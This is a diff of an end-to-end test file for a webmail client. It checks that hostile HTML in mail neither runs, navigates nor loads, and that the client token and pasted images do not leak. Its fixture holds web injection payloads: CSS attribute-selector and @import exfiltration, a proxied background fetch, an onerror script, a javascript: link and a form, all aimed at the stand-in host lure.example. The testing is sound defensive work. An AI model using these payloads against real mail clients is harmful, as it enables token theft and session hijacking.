@@ -1,15 +1,18 @@
 import { deliverMail } from '../../sandbox/server/routes/mail/email/switches'
 import { button } from '../support/locators'
 import { expect, test } from '../support/people'
+import { beginMail, bodyField, composeWindow, departedMail, exemptFromChannels } from './compose-window'
 import { mailBody, mailList, mailReader, mailRow, openMail } from './mailbox'
 
 const lure = 'https://lure.example'
+const pier = 'https://pictures.example/pier-dusk.webp'
 const hostileHtml = `
   <meta http-equiv="refresh" content="0;url=${lure}/refresh"><link rel="stylesheet" href="${lure}/sheet"><base href="${lure}/" target="_self">
-  <style>@import url(${lure}/import); body { background: url(${lure}/style) } body:has(img[src*="token="]) p { background: url(${lure}/token) }</style>
+  <style>@import url(${lure}/import); body { background: url(${lure}/style) } body:has(img[src*="token="]) p { background: url(${lure}/token) }
+    p { background: url(/api/v1/mail/image-proxy?url=${lure}/told) }</style>
   <script>top.document.title = 'taken'</script>
   <img name="querySelectorAll" src="${lure}/pixel" onerror="top.document.title = 'taken'">
-  <img data-ext-src="https://pictures.example/pier-dusk.webp" alt="선착장" width="40">
+  <img data-ext-src="${pier}" alt="선착장" width="40">
   <iframe src="${lure}/frame"></iframe>
   <form action="${lure}/form"><button>보내기</button></form>
   <p><a href="javascript:top.document.title='taken'">스크립트</a> <a href="/api/v1/logout" target="_top">상대 주소</a></p>
@@ -40,9 +43,56 @@ test('HTML that the server let through neither runs, navigates nor loads', async
   await expect(page.locator('body')).toHaveAttribute('data-opened', `${lure}/svg MAILTO:sales@lure.example`)
 
   await button(mailReader(page), '이미지 표시').click()
-  await expect(body.getByAltText('선착장')).not.toHaveJSProperty('naturalWidth', 0)
+  const picture = body.getByAltText('선착장')
+  await expect(picture).not.toHaveJSProperty('naturalWidth', 0)
   expect(reached).toEqual([])
   await expect(page).not.toHaveTitle('taken')
+
+  // Style rules can read every attribute, and what they read is told by what they load.
+  const token = await page.evaluate(async () => (await api.getSettings()).client_token)
+  const readable = await body.evaluate(({ ownerDocument }) => {
+    const sources = Array.from(ownerDocument.images, ({ currentSrc }) => currentSrc)
+    return [ownerDocument.documentElement.outerHTML, ownerDocument.URL, ownerDocument.baseURI, ownerDocument.referrer, ...sources].join(
+      '\n',
+    )
+  })
+  expect(token).toMatch(/.{16}/)
+  expect(readable).toContain('선착장')
+  expect(readable).not.toContain(token)
+  expect(readable).not.toContain(encodeURIComponent(token))
+  expect(await control.requests({ path: '/api/v1/mail/image-proxy' })).toHaveLength(1)
+
+  const address = (await picture.getAttribute('src')) ?? ''
+  const canLoad = () => page.evaluate(async (source) => (await fetch(source).catch(() => null)) !== null, address)
+  expect(await canLoad()).toBe(true)
+  await mailRow(mailList(page), '협력사 정산 양식 작성 요청').first().click()
+  await expect.poll(canLoad).toBe(false)
+})
+
+test('a picture copied from a mail leaves with its own address', async ({ signIn, control }) => {
+  const page = await signIn('한지우')
+  await openMail(page)
+  const html = `<p>노을</p><img data-ext-src="${pier}" alt="선착장" width="40"><p>끝</p>`
+  await control.answerInstead('GET /api/v1/mail/message', 200, {
+    message: { uid: 1, subject: '사진', html, has_remote_images: true, seen: true },
+  })
+  await mailRow(mailList(page), '현장 사진').first().click()
+  await button(mailReader(page), '이미지 표시').click()
+  await expect(mailBody(page).getByAltText('선착장')).not.toHaveJSProperty('naturalWidth', 0)
+  await mailBody(page).getByText('끝').click()
+  await page.keyboard.press('Control+a')
+  await page.keyboard.press('Control+c')
+
+  await beginMail(page, 'curator@museum.example', '노을')
+  await bodyField(page).click()
+  await page.keyboard.press('Control+v')
+  await expect(bodyField(page).getByAltText('선착장')).not.toHaveJSProperty('naturalWidth', 0)
+  await exemptFromChannels(page)
+  await button(composeWindow(page), '보내기').click()
+  await expect(composeWindow(page)).toBeHidden()
+  const [mail] = await departedMail(control)
+  expect(mail?.html).toContain(`src="${pier}"`)
+  expect(mail?.html).not.toMatch(/blob:|token=/)
 })
 
 test('a broken mail opens with what it has, and its frame keeps its height through changes of width', async ({ signIn, control }) => {
